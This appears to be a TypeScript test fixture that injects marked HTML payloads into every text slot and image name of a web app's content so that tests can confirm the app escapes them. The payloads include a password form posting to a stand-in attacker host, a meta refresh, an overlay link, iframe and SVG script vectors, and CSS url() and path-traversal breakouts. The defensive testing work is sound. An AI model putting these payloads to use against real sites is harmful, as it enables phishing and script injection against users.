// Content as an attacker who holds the content store would write it: every
// text slot of every document, and every text of the catalogue, carries
// markup. Each piece of markup is marked with the slot's id, so a test can
// tell whether it came out as text (the whole markup shows, letter for
// letter) or as an element (an element carrying the mark exists).

import { readFileSync } from 'node:fs';
import type { ShippedRecord } from '../shipped-texts';
import { shippedRecords } from '../shipped-texts';

/** The attribute every injected element carries; its value is the slot's id. */
export const MARK = 'data-zelk-injected';

/** Where injected addresses point: a name that never resolves. */
export const ATTACKER_HOST = 'attacker.invalid';

/**
 * The ways markup could take the page over, one per slot in turn: a plain
 * element, a picture, a sign-in form posting elsewhere, a refresh to another
 * site, a frame with its own document, a page-wide style, a link over the
 * whole screen, SVG with a script link, and text that tries to close the
 * element it sits in first.
 */
const MARKUP: readonly ((id: string) => string)[] = [
  (id) => `<i ${MARK}="${id}">${id} &amp; more</i>`,
  (id) => `<img ${MARK}="${id}" src="data:," alt="${id}">`,
  (id) =>
    `<form ${MARK}="${id}" action="https://${ATTACKER_HOST}/login" method="post"><input name="password" type="password"></form>`,
  (id) => `<meta ${MARK}="${id}" http-equiv="refresh" content="0;url=https://${ATTACKER_HOST}/">`,
  (id) => `<iframe ${MARK}="${id}" srcdoc="&lt;script src=content/${id}.js&gt;&lt;/script&gt;">`,
  (id) => `<style ${MARK}="${id}">.page-stack { display: none }</style>`,
  (id) =>
    `<a ${MARK}="${id}" href="https://${ATTACKER_HOST}/" style="position:fixed;inset:0;z-index:99999">${id}</a>`,
  (id) => `<svg ${MARK}="${id}"><a href="javascript:alert(1)"><text>${id}</text></a></svg>`,
  (id) => `"></span></label><b ${MARK}="${id}">${id}</b><!--`,
];

/** The markup of one slot. */
export function markupFor(id: string, index: number): string {
  return MARKUP[index % MARKUP.length]!(id);
}

/** Every slot's markup by id, for the page to look for. */
export type Payloads = Record<string, string>;

// --- The catalogue -----------------------------------------------------------

/** Every key of the shipped catalogue, in order of first appearance. */
export const catalogueKeys: readonly string[] = [
  ...new Set(shippedRecords.map((record) => record.key)),
];

const catalogueIds = new Map(catalogueKeys.map((key, index) => [key, `c${index}`]));

/** The id of a catalogue key's slot, or undefined for a text the catalogue lacks. */
export function catalogueId(key: string): string | undefined {
  return catalogueIds.get(key);
}

/** The markup of every catalogue key by its slot id. */
export const cataloguePayloads: Payloads = Object.fromEntries(
  catalogueKeys.map((key, index) => [`c${index}`, markupFor(`c${index}`, index)]),
);

/** The shipped catalogue with markup after every text, in every language. */
export function hostileCatalogue(
  records: readonly ShippedRecord[] = shippedRecords,
): ShippedRecord[] {
  return records.map((record) => {
    const id = catalogueId(record.key);
    return id === undefined
      ? record
      : { ...record, value: `${record.value} ${cataloguePayloads[id]}` };
  });
}

// --- The documents -----------------------------------------------------------

/** The documents with text slots, as the content store and the app package hold them. */
export const DOCUMENTS = [
  'home.json',
  'navigation.json',
  'zelkQ7700.json',
  'productfinder_v3.json',
];

/** Members that hold a text to show (or a catalogue key that names one). */
const TEXT_MEMBERS = new Set(['title', 'subtitle', 'description']);

/** One text slot of a document: where it is and what it holds. */
export interface TextSlot {
  readonly id: string;
  readonly file: string;
  /** A JSON path such as "home[1].subtitle". */
  readonly path: string;
  /** The shipped text (mostly a catalogue key). */
  readonly text: string;
}

export function shippedDocument(file: string): unknown {
  return JSON.parse(readFileSync(new URL(`../../content/${file}`, import.meta.url), 'utf8'));
}

/**
 * Every non-empty text slot of a document, in document order. Empty texts stay
 * empty: an empty subtitle decides how a product entry is drawn.
 */
function textSlotsOf(file: string, json: unknown, firstIndex: number): TextSlot[] {
  const slots: TextSlot[] = [];
  const visit = (value: unknown, path: string) => {
    if (Array.isArray(value)) {
      value.forEach((item, index) => visit(item, `${path}[${index}]`));
    } else if (typeof value === 'object' && value !== null) {
      for (const [member, inner] of Object.entries(value)) {
        const at = path === '' ? member : `${path}.${member}`;
        if (TEXT_MEMBERS.has(member) && typeof inner === 'string' && inner !== '') {
          slots.push({ id: `d${firstIndex + slots.length}`, file, path: at, text: inner });
        } else {
          visit(inner, at);
        }
      }
    }
  };
  visit(json, '');
  return slots;
}

/** Every text slot of every document, numbered across all of them. */
export const documentSlots: readonly TextSlot[] = DOCUMENTS.reduce<TextSlot[]>(
  (all, file) => [...all, ...textSlotsOf(file, shippedDocument(file), all.length)],
  [],
);

export const documentPayloads: Payloads = Object.fromEntries(
  documentSlots.map((slot, index) => [slot.id, markupFor(slot.id, index)]),
);

/**
 * Picture names that try to leave their CSS value or their folder, one per
 * picture slot in turn.
 */
const PICTURE_NAMES: readonly ((name: string) => string)[] = [
  (name) => `${name}"), url("https://${ATTACKER_HOST}/picture`,
  (name) => `${name}'), url(https://${ATTACKER_HOST}/picture`,
  () => `https://${ATTACKER_HOST}/picture.png`,
  () => `../../${ATTACKER_HOST}/picture.png`,
  (name) => `${name}\\"), url(//${ATTACKER_HOST}/picture`,
];

const setIn = (json: unknown, path: string, value: string): void => {
  const steps = path.match(/[^.[\]]+/g) ?? [];
  let at = json as Record<string, unknown>;
  for (const step of steps.slice(0, -1)) at = at[step] as Record<string, unknown>;
  at[steps.at(-1)!] = value;
};

/** Picture members of the documents: the home cards' icons and header pictures. */
function hostilePictures(file: string, json: Record<string, unknown>): void {
  if (file !== 'home.json') return;
  const cards = json.home as { icon?: string }[];
  cards.forEach((card, index) => {
    card.icon = PICTURE_NAMES[index % PICTURE_NAMES.length]!(card.icon ?? 'home_product.png');
  });
  json.headerImages = (json.headerImages as string[]).map((name, index) =>
    PICTURE_NAMES[(index + cards.length) % PICTURE_NAMES.length]!(name),
  );
}

/**
 * A document with markup after the text of each of its text slots (a
 * catalogue key followed by markup is no key: the page shows it as it stands)
 * and picture names that try to break out.
 */
export function hostileDocument(file: string): string {
  const json = structuredClone(shippedDocument(file)) as Record<string, unknown>;
  for (const slot of documentSlots.filter((candidate) => candidate.file === file)) {
    setIn(json, slot.path, `${slot.text}${documentPayloads[slot.id]}`);
  }
  hostilePictures(file, json);
  return JSON.stringify(json, null, 1);
}

/** The slots of a document under a path ("side" or "techData[2]"), all or only some members. */
export function slotsUnder(file: string, prefix: string, members?: readonly string[]): TextSlot[] {
  return documentSlots.filter(
    (slot) =>
      slot.file === file &&
      (slot.path === prefix ||
        slot.path.startsWith(`${prefix}.`) ||
        slot.path.startsWith(`${prefix}[`)) &&
      (members === undefined || members.includes(slot.path.split('.').at(-1)!)),
  );
}
